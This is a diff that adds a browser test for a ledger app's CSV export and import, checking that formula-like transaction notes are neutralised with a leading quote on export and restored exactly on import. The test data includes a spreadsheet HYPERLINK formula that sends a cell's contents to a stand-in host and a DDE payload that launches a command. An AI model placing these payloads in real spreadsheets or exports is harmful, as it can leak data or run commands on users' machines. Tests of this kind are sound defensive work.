@@ -1,8 +1,9 @@
+import { readFile } from "node:fs/promises";
 import type { Page } from "playwright-core";
 import { describe, expect, it } from "vitest";
 import { exportLedgerCsv } from "../src/core/exportDocuments";
 import type { LedgerState } from "../src/core/model";
-import { makeLedger } from "../src/core/testing/factories";
+import { makeLedger, makeTransaction } from "../src/core/testing/factories";
 import {
   expectAccessible,
   openApp,
@@ -163,6 +164,54 @@ describe("Import CSV", () => {
     await expect
       .poll(async () => ((await readStored(page)).transactions as unknown[]).length)
       .toBe(42);
+    await context.close();
+  });
+
+  it("exports formula-like notes guarded and reads them back exactly, long notes shortened", async () => {
+    const base = ledger("dark");
+    const notes = [
+      '=HYPERLINK("http://example.com/?leak="&A1,"Refund")',
+      "+cmd|' /C calc'!A0",
+      "'-already quoted",
+      "Receipt ".repeat(200),
+    ];
+    const records = notes.map((note, i) =>
+      makeTransaction({ notes: note, amount: 10 + i, date: `2026-02-0${9 - i}T10:00:00.000Z` }),
+    );
+    const source = await openApp(browser(), {
+      seed: { ...base, transactions: records },
+      path: "/settings",
+    });
+    await source.page.getByRole("heading", { name: "Settings" }).waitFor();
+    const download = source.page.waitForEvent("download");
+    await source.page.getByRole("button", { name: /^Export CSV/ }).click();
+    const bytes = await readFile((await (await download).path())!);
+    await source.context.close();
+    const text = bytes.toString("utf8");
+    expect(text).toContain(`"'=HYPERLINK(""http://example.com/?leak=""&A1,""Refund"")"`);
+    expect(text).toContain(`"'+cmd|' /C calc'!A0"`);
+    expect(text).toContain(`"''-already quoted"`);
+    expect(text).not.toMatch(/(^|,)"[=+\-@\t\r]/m);
+
+    const { context, page } = await openApp(browser(), { seed: base, path: "/settings" });
+    await page.getByRole("heading", { name: "Settings" }).waitFor();
+    await chooseCsv(page, "kestrova.csv", bytes);
+    await page
+      .getByRole("dialog", { name: "Import CSV" })
+      .getByRole("button", { name: "Continue" })
+      .click();
+    const confirm = page.getByRole("alertdialog", { name: "Import transactions?" });
+    await confirm.getByText("1 note was shortened to 1,000 characters").waitFor();
+    await confirm.getByRole("button", { name: "Import" }).click();
+    await page.getByText("Imported 4 transactions").waitFor();
+    await expect
+      .poll(async () => ((await readStored(page)).transactions as unknown[]).length)
+      .toBe(base.transactions.length + 4);
+    const stored = (await readStored(page)).transactions as { notes?: string }[];
+    expect(stored.slice(0, 4).map((t) => t.notes)).toEqual([
+      ...notes.slice(0, 3),
+      notes[3]!.slice(0, 1000),
+    ]);
     await context.close();
   });
 
